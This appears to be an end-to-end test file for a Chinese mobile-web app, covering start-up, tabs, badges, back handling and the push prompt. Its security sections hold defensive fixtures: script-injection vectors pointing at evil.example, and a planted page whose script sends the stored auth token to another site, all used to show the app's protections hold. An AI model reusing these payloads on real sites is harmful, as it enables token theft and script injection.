import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { appHarness, SANITISER_PARSE, SPLASH_MS } from './harness';
import { logIn, stack, waitStack } from './helpers';
import { startHostileServer, type HostileServer } from './hostile_server';
import { fetchAsApp } from '../sample-server/test_requests';

const app = appHarness();
/** The update check the main page starts in the same step as its start-up prompts. */
const UPDATE_CHECK = '/agentapi/appselect/appdownload';

const topRoute = (page: Page) => page.locator('.nav-route[data-phase]').last().getAttribute('data-route');

describe('start-up', () => {
  it('shows the splash, then after 3 s the phone login alone on the stack when logged out', async () => {
    await app.pausedClock();
    const page = await app.open('/');
    await expect.poll(() => page.locator('img[src="/assets/images/icon_welcome_center.png"]').isVisible()).toBe(true);
    // The page carries the app's name, as under its icon.
    expect(await page.title()).toBe('栗鹊');
    await app.settled();
    const splash = await stack(page);
    await page.clock.runFor(SPLASH_MS - 1000);
    await app.settled();
    expect(await stack(page)).toEqual(splash);
    expect(new URL(page.url()).pathname).toBe('/');
    await page.clock.runFor(1000);
    await waitStack(page, ['/loginPagePhone']);
    expect(new URL(page.url()).pathname).toBe('/loginPagePhone');
  });

  it('goes to the main page with a stored token and "isLogin"; the agreement shows on first start only', async () => {
    await app.seed({ token: 'seeded-token-1', prefs: { isLogin: true } });
    const page = await app.openThroughSplash();
    await waitStack(page, ['/maintab', null]);
    const dialog = page.locator('.rules-dialog');
    await expect.poll(() => dialog.isVisible()).toBe(true);
    expect(await dialog.textContent()).toContain('《隐私政策》');
    // A tap outside does not close it.
    await page.mouse.click(10, 10);
    expect(await dialog.isVisible()).toBe(true);
    await page.getByRole('button', { name: '同意', exact: true }).click();
    await waitStack(page, ['/maintab']);
    const checks = app.answers(UPDATE_CHECK);
    await app.reload();
    // The push prompt may come over it at once; the page under it is the main page.
    await expect.poll(async () => (await stack(page))[0]).toBe('/maintab');
    // The step that would show the agreement also starts the update check: once that is answered, it has decided.
    // The one dialog now is the push prompt, which this second run shows.
    await app.answered(UPDATE_CHECK, checks + 1);
    await expect.poll(() => page.locator('.message-open-dialog').count()).toBe(1);
    expect(await stack(page)).toEqual(['/maintab', null]);
    expect(await page.locator('.rules-dialog').count()).toBe(0);
  });
});

describe('main page', () => {
  async function openMain() {
    await app.seed({ token: 'seeded-token-2', prefs: { isLogin: true, isAgreeRule: true, lastPushDialog: Date.now() } });
    const page = await app.open('/maintab');
    await page.locator('.main-navigation-bar').waitFor();
    return page;
  }

  it('switches tabs, shows the raised picture on the work bench only, and follows changeTab', async () => {
    const page = await openMain();
    // The bottom bar's tabs (the 商机 tab has tabs of its own).
    const tabs = page.locator('.main-navigation-bar').getByRole('tab');
    expect(await tabs.allTextContents()).toEqual(['商机', '主页', '工作台', '消息', '我的']);
    expect(await page.getByTestId('main-fab').count()).toBe(0);
    await tabs.nth(2).click();
    expect(await page.getByTestId('main-fab').isVisible()).toBe(true);
    expect(await page.locator('.main-tab-view').getAttribute('data-tab')).toBe('2');
    await page.evaluate(() => window.__appTest!.fire({ event: 'changeTab', value: 4 }));
    // The event sets the tab; the page shows it at its next render.
    await expect.poll(() => page.locator('.main-tab-view').getAttribute('data-tab')).toBe('4');
    expect(await page.getByTestId('main-fab').count()).toBe(0);
    const box = await page.locator('.main-navigation-bar-row').boundingBox();
    expect(box?.height).toBe(50);
  });

  it.each([
    [0, null, null],
    [7, '7', 16],
    [42, '42', 22],
    [120, '···', 22],
  ])('an unread count of %i gives badge %j, %j wide, on the messages tab only', async (count, text, width) => {
    const page = await openMain();
    // The 商机 tab fires the server's count when it shows: the event below comes after it.
    await app.answered('agentapi/notice/unread_count');
    await page.evaluate((n) => window.__appTest!.fire({ event: 'unread', value: n }), count);
    const badge = page.getByTestId('unread-badge');
    if (text === null) {
      expect(await badge.count()).toBe(0);
      return;
    }
    expect(await badge.count()).toBe(1);
    expect(await badge.textContent()).toBe(text);
    expect((await badge.boundingBox())?.width).toBeCloseTo(width!, 0);
    expect(await page.locator('.main-navigation-bar').getByRole('tab').nth(3).getByTestId('unread-badge').count()).toBe(1);
  });

  it('back once shows the hint and stays; twice within 2 s leaves', async () => {
    await app.pausedClock();
    await app.seed({ token: 'seeded-token-2', prefs: { isLogin: true, isAgreeRule: true, lastPushDialog: Date.now() } });
    const page = await app.open('/maintab');
    await app.stepUntil(() => page.locator('.main-navigation-bar').isVisible());
    const exited = () => page.evaluate(() => window.__appTest!.exited);
    // The main page decides a back while it is handed over: it leaves at once or arms and shows the hint.
    await page.evaluate(() => void window.__appTest!.back());
    const hint = page.locator('.adm-toast-main', { hasText: '再次返回退出程序' });
    await app.stepUntil(async () => (await hint.count()) === 1);
    expect(await exited()).toBe(0);
    await page.clock.runFor(2300);
    expect(await exited()).toBe(0);
    // After the 2 s a back arms again instead of leaving: it shows the hint once more.
    await page.evaluate(() => void window.__appTest!.back());
    await app.stepUntil(async () => (await hint.count()) === 1);
    expect(await exited()).toBe(0);
    await page.clock.runFor(300);
    await page.evaluate(() => void window.__appTest!.back());
    await app.stepUntil(async () => (await exited()) === 1, 1000);
    expect(await stack(page)).toEqual(['/maintab']);
  });

  it('an unknown route opens an empty page that the back action closes', async () => {
    const page = await openMain();
    await page.evaluate(() => window.__appTest!.push('/noSuchPage'));
    await waitStack(page, ['/maintab', '/noSuchPage']);
    expect(await topRoute(page)).toBe('/noSuchPage');
    await page.goBack();
    await waitStack(page, ['/maintab']);
  });
});

describe('push-permission prompt', () => {
  const DAY = 86400000;
  it.each([
    [2, false],
    [3, true],
  ])('notifications off and the last prompt %i days ago: shown %s', async (days, shown) => {
    const last = Date.now() - days * DAY - 1000;
    await app.seed({ token: 'seeded-token-3', prefs: { isLogin: true, isAgreeRule: true, lastPushDialog: last } });
    const page = await app.open('/maintab');
    await page.locator('.main-navigation-bar').waitFor();
    const dialog = page.locator('.message-open-dialog');
    if (!shown) {
      // The prompt is decided before the update check of the same start-up step is even sent.
      await app.answered(UPDATE_CHECK);
      expect(await stack(page)).toEqual(['/maintab']);
      expect(await dialog.count()).toBe(0);
      return;
    }
    await expect.poll(() => dialog.count()).toBe(1);
    expect(await dialog.textContent()).toContain('开启消息通知');
    await page.getByRole('button', { name: '去开启' }).click();
    await expect.poll(() => dialog.count()).toBe(0);
    const stored = await page.evaluate(() => localStorage.getItem('CapacitorStorage.lastPushDialog'));
    expect(Number(stored!.slice(2))).toBeGreaterThan(last + days * DAY - 60000);
    expect(app.consoleLines.map((m) => m.text())).toContain('push: notification settings opened');
  });
});

describe('page transitions', () => {
  it('a tap on the back button while a page slides in closes it', async () => {
    await logIn(app, 10001);
    await app.page.clock.install();
    const page = await app.open('/maintab');
    await page.getByRole('tab', { name: '我的' }).click();
    await page.locator('[data-page="PersonalTab"]').getByRole('button', { name: '设置' }).waitFor();
    // The clock stands still: the page stays in its slide until the test moves the clock.
    await app.pauseClock();
    await page.locator('[data-page="PersonalTab"]').getByRole('button', { name: '设置' }).click();
    const sliding = page.locator('.nav-route[data-route="/personalSettingPage"][data-phase="entering"]');
    await sliding.locator('.ui-title-bar-back').waitFor({ state: 'attached' });
    // Where the back button stands once the page is at rest.
    const at = await sliding.evaluate((route) => {
      const r = route.getBoundingClientRect();
      const b = route.querySelector('.ui-title-bar-back')!.getBoundingClientRect();
      return { x: b.left - r.left + b.width / 2, y: b.top - r.top + b.height / 2, moved: r.left };
    });
    expect(at.moved).toBeGreaterThan(0);
    await page.mouse.click(at.x, at.y);
    await page.clock.runFor(1000);
    await waitStack(page, ['/maintab']);
  });
});

describe('the page\'s content security policy', () => {
  type Ran = { __ran?: unknown };
  /** Ways a script can be put into the page's DOM, each setting `window.__ran` if it runs; and what refuses it. */
  const injections: [string, string, () => void][] = [
    ['an inline script element', 'script-src-elem', () => {
      const s = document.createElement('script');
      s.textContent = "window.__ran = 'inline'";
      document.body.append(s);
    }],
    ['a script element from data:', 'script-src-elem', () => {
      const s = document.createElement('script');
      s.src = "data:text/javascript,window.__ran='data'";
      document.body.append(s);
    }],
    ['a script element from another site', 'script-src-elem', () => {
      const s = document.createElement('script');
      s.src = 'https://evil.example/x.js';
      document.body.append(s);
    }],
    ['an event-handler attribute in markup', 'script-src-attr', () => {
      document.body.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.__ran = 1" alt="">');
    }],
    ['a javascript: link', 'script-src-elem', () => {
      const a = document.createElement('a');
      a.href = "javascript:window.__ran='link'";
      document.body.append(a);
      a.click();
    }],
    // Later, from a task of the page's own (the test's evaluation itself may eval).
    ['eval', 'script-src', () => {
      setTimeout(() => {
        try {
          (0, eval)("window.__ran = 'eval'");
        } catch {
          // refused
        }
      });
    }],
    ['new Function', 'script-src', () => {
      setTimeout(() => {
        try {
          new Function("window.__ran = 'function'")();
        } catch {
          // refused
        }
      });
    }],
    ['a plug-in object', 'object-src', () => {
      const o = document.createElement('object');
      o.data = 'https://evil.example/x.swf';
      document.body.append(o);
    }],
    ['a base address of another site', 'base-uri', () => {
      const b = document.createElement('base');
      b.href = 'https://evil.example/';
      document.head.append(b);
    }],
  ];

  it.each(injections)('%s put into the running app does not run, and the browser reports it', async (_name, directive, inject) => {
    // What a hostile-input test lets pass of the sanitiser's parse lets none of these through.
    app.expectPolicyViolations(SANITISER_PARSE);
    const page = await app.open('/');
    await page.evaluate(inject);
    await expect.poll(() => app.takePolicyViolations().some((v) => v.includes(directive))).toBe(true);
    expect(app.expectedViolations).toEqual([]);
    expect(await page.evaluate(() => (window as unknown as Ran).__ran)).toBeUndefined();
    expect(await page.evaluate(() => document.baseURI)).toBe(app.server.url + '/');
  });
});

describe('a page of another site', () => {
  let hostile: HostileServer;
  beforeAll(async () => void (hostile = await startHostileServer()));
  afterAll(() => hostile.close());

  // The other site, under another name of this machine: another site to the app, as on the web.
  const elsewhere = () => hostile.url.replace('127.0.0.1', 'localhost');
  const fileUrl = (key: string) => `${app.server.url}/__sample/qiniu/file/${key}`;
  /** A page that sends the app's stored token to the other site, if it ever runs on the app's origin. */
  const planted = () => `<!doctype html><title>planted</title><script>fetch(${JSON.stringify(elsewhere())} + '/got?t=' + localStorage.getItem('secure.token'), { mode: 'no-cors' })</script>`;

  it('cannot have a page of its choosing served on the app\'s origin: its upload is refused, and a stored page opens as a download', async () => {
    await app.seed({ token: 'token-of-the-user-in-this-browser' });
    const page = app.page;
    // It posts the page into a hidden frame as an upload to the sample object store, then opens where it would be.
    const q = new URLSearchParams({ to: `${app.server.url}/__sample/qiniu/upload`, key: 'steal.html', type: 'text/html', content: planted(), then: fileUrl('steal.html') });
    await page.goto(`${elsewhere()}/plant?${q}`);
    await page.waitForURL(fileUrl('steal.html'));
    await expect.poll(() => page.locator('body').textContent()).toBe('not found');

    // Stored by other means, the page is handed out as a file to save: the browser shows nothing of it.
    const form = new FormData();
    form.append('token', 'any');
    form.append('key', 'stored.html');
    form.append('file', new Blob([planted()], { type: 'text/html' }), 'stored.html');
    expect((await fetchAsApp(`${app.server.url}/__sample/qiniu/upload`, { method: 'POST', body: form })).status).toBe(200);
    await page.goto(`${elsewhere()}/link?to=${encodeURIComponent(fileUrl('stored.html'))}`);
    const download = page.waitForEvent('download');
    await page.locator('#go').click();
    expect((await download).url()).toBe(fileUrl('stored.html'));
    expect(page.url()).toContain(`${elsewhere()}/link`);
    expect(hostile.asked).not.toContain('/got');
  });

  it.each([
    ['the feedback form', '/index.php?s=/sample/feedback_form&sys=app', 'textarea[name=content]'],
    ['the map picker', '/__sample/map/picker.html', 'a[href*=mapcallback]'],
    ['the app itself', '/', '#root'],
  ])('cannot show %s of the app\'s server in a frame of its own', async (_n, path, shown) => {
    const page = app.page;
    await page.goto(`${elsewhere()}/frame?to=${encodeURIComponent(app.server.url + path)}`);
    await page.locator('#framed[data-loaded]').waitFor({ state: 'attached' });
    const framed = page.frames().find((f) => f.parentFrame() === page.mainFrame())!;
    expect(await framed.locator(shown).count()).toBe(0);
  });
});
